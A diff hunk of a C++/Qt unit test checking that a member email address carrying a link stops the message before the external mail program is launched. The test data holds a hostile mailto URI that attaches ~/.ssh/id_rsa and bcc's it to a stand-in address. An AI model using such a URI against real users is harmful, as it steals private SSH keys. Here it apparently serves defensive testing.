@@ -17,7 +17,7 @@ TEST_F(SendEmail, AMemberAddressThatCarriesALinkStopsTheMessageBeforeTheMailProg
 {
     const QString script = PutFile("mailer.sh", "#!/bin/sh\necho \"$@\" >> \"$0.out\"\n");
     QFile::setPermissions(script, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
-    StoreSetting("Devices/MailClient", script);
+    EXPECT_TRUE(StoreSetting("Devices/MailClient", script));
     Preferences.mail.method = MailMethod::Mapi;
     const QString hostile = "mailto:x@example.org?attach=~/.ssh/id_rsa&bcc=spy@ex.net";
     const int ann = AddAdultWithAddress("Lee", "Ann", "ann@a.test");
